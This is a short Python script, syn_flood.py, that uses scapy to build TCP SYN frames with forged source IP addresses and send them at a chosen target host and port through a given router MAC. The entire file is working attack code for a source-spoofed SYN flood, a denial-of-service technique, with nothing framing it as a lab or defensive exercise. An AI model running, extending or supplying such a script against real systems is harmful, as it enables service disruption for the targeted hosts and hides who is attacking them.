"""Sends a burst of SYNs from addresses nobody answers for, as a SYN flood does.

usage: syn_flood.py INTERFACE ROUTER-MAC TARGET PORT SOURCE...
"""
import sys

from scapy.all import Ether, IP, TCP, sendp  # Debian's python3-scapy

interface, router_mac, target, port = sys.argv[1], sys.argv[2], sys.argv[3], int(sys.argv[4])
frames = [Ether(dst=router_mac) / IP(src=source, dst=target) /
          TCP(sport=20000 + i, dport=port, flags="S", seq=1000 * (i + 1))
          for i, source in enumerate(sys.argv[5:])]
sendp(frames, iface=interface, verbose=False)
